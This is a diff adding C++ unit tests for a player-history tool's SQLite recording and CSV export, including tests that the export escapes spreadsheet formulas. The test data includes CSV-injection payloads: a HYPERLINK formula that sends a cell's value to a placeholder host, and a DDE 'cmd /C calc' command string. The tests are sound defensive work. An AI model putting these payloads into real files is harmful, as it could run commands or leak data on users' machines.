@@ -9,6 +9,8 @@
 #include <cstdlib>
 #include <random>
 
+#include <sqlite3.h>
+
 #ifndef _WIN32
 #include <sys/wait.h>
 #include <unistd.h>
@@ -408,6 +410,123 @@ TEST_F(Workflow, PlayersSortAndExport) {
               "Name,Steam3,Marks and lists,Times met,First met,Last met,Account made\r\n"
               "Plain,[U:1:12],,2,2025-12-15,2025-12-16,before 2003-10\r\n"
               "\"Comma, \"\"quoted\"\"\",[U:1:11],,1,2025-12-15,2025-12-15,before 2003-10\r\n");
+}
+
+// A player who rejoined before the old line went is in the listing twice: one meeting in one
+// game, under both names, and no "Met before" in a first game.
+TEST_F(Workflow, OneAccountTwiceInOneListingIsOneMeeting) {
+    auto ws = started();
+    const char* const TWICE =
+        "#  5 \"Old Timer\" [U:1:700] 20:00\n#  10 \"spaced name\" [U:1:700] 00:10\n"
+        "#  11 \"Newcomer\" [U:1:701] 00:05\n";
+    load(*ws, TWICE, DAY);
+    EXPECT_EQ(notice(*ws), std::vector<std::string>{});
+    HistoryUnit& history = ws->get<HistoryUnit>();
+    ASSERT_EQ(history.players().size(), 2u);
+    EXPECT_EQ(history.players().cell(0, PlayersColumn::TimesMet), "1");
+    EXPECT_EQ(history.players().cell(1, PlayersColumn::TimesMet), "1");
+    history.search("old timer");
+    EXPECT_EQ(history.players().size(), 1u);
+    history.search("");
+
+    // A later game of the same players, with new user ids: met before, once each.
+    load(*ws, "#  21 \"Old Timer\" [U:1:700] 00:01\n#  22 \"Newcomer\" [U:1:701] 00:01\n",
+         DAY + 86400);
+    EXPECT_EQ(notice(*ws), std::vector<std::string>{
+                               "Met before: #21 Old Timer (2 times, last 2025-12-15 as "
+                               "\"spaced name\"); #22 Newcomer (2 times, last 2025-12-15)"});
+    EXPECT_EQ(history.players().cell(0, PlayersColumn::TimesMet), "2");
+}
+
+// A paste before the history is open is recorded once it opens: the history's work waits its
+// turn, the Load does not.
+TEST_F(Workflow, ALoadBeforeTheHistoryOpensIsRecorded) {
+    {
+        auto ws = made();
+        ws->start(DAY);
+        ws->load(LISTING, DAY);  // at once: nothing the jobs handed back has run yet
+        EXPECT_EQ(ws->shown()->players.size(), 5u);
+        settle(*ws);
+    }
+    auto ws = started();
+    EXPECT_EQ(ws->get<HistoryUnit>().players().total(), 5u);
+}
+
+// Another program holds the history: the Loads show at once, the notice says so once, and they
+// are recorded when it lets go.
+TEST_F(Workflow, AHistoryHeldByAnotherProgramWaitsForIt) {
+    started();  // makes the history
+    sqlite3* holder = nullptr;
+    ASSERT_EQ(sqlite3_open((dir / "lystrel-history.sqlite3").u8string().c_str(), &holder),
+              SQLITE_OK);
+    ASSERT_EQ(sqlite3_exec(holder,
+                           "PRAGMA locking_mode = EXCLUSIVE; BEGIN EXCLUSIVE; "
+                           "DELETE FROM loads WHERE id < 0; ",
+                           nullptr, nullptr, nullptr),
+              SQLITE_OK);
+    auto ws = made();
+    ws->start(DAY);
+    ws->load(LISTING, DAY);
+    EXPECT_EQ(ws->shown()->players.size(), 5u);
+    const std::string locked =
+        "Another program holds your history (lystrel-history.sqlite3): your Loads are kept, and "
+        "recorded once it lets go.";
+    const auto told_locked = [&] {
+        const auto lines = notice(*ws);
+        return std::count(lines.begin(), lines.end(), locked) == 1;
+    };
+    ASSERT_TRUE(handed.run_until(*ws, told_locked));
+    ws->load("#  9 \"Whoever\" [U:1:9999] 00:01\n", DAY + 60);
+    sqlite3_exec(holder, "COMMIT", nullptr, nullptr, nullptr);
+    sqlite3_close(holder);
+    settle(*ws);
+    EXPECT_EQ(ws->get<HistoryUnit>().players().total(), 6u);
+}
+
+// Names that a spreadsheet would run as formulas are written as text: a ' before them, and
+// quoted; one that only holds such a character later is left as it is.
+TEST_F(Workflow, TheExportRunsNoFormula) {
+    auto ws = started();
+    const std::vector<std::string> names{"=HYPERLINK(\"http://x.invalid/?\"&B2,\"Open\")",
+                                         "+1+cmd|' /C calc'!A0", "@SUM(A1:A9)", "-2+3",
+                                         "Plain=1+2"};
+    std::string listing;
+    for (std::size_t i = 0; i < names.size(); ++i) {
+        listing += "# " + std::to_string(i + 1) + " \"" + names[i] +
+                   "\" [U:1:" + std::to_string(300 + i) + "] 00:01\n";
+    }
+    load(*ws, listing, DAY);
+    HistoryUnit& history = ws->get<HistoryUnit>();
+    history.sort_by(PlayersColumn::Steam3);
+    ASSERT_TRUE(history.export_players(dir / "players.csv"));
+    const std::string csv = files::read(dir / "players.csv");
+    const std::vector<std::string> expected{
+        "\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&B2,\"\"Open\"\")\"", "\"'+1+cmd|' /C calc'!A0\"",
+        "\"'@SUM(A1:A9)\"", "\"'-2+3\"", "Plain=1+2"};
+    std::size_t at = csv.find("\r\n") + 2;
+    for (const std::string& name : expected) {
+        EXPECT_EQ(csv.compare(at, name.size(), name), 0) << name << " in\n" << csv.substr(at, 80);
+        at = csv.find("\r\n", at) + 2;
+    }
+}
+
+// Each character a spreadsheet starts a formula with, tab and carriage return too, gets its mark.
+TEST(PlayersExport, EveryFormulaStartIsMarked) {
+    PlayersModel model;
+    std::vector<PlayersRow> rows;
+    for (const char* name : {"=1", "+1", "-1", "@1", "\t1", "\r1", "1=1"}) {
+        PlayersRow row;
+        row.account = 76561197960265728ULL + rows.size() + 1;
+        row.name = name;
+        row.times = 1;
+        rows.push_back(row);
+    }
+    model.fill(std::move(rows), MarksFile(fs::path()), KnownPlayers());
+    const std::string csv = model.csv();
+    for (const char* field :
+         {"\"'=1\"", "\"'+1\"", "\"'-1\"", "\"'@1\"", "\"'\t1\"", "\"'\r1\"", "\r\n1=1,"}) {
+        EXPECT_NE(csv.find(field), std::string::npos) << field;
+    }
 }
 
 // One step of one copy of the program.
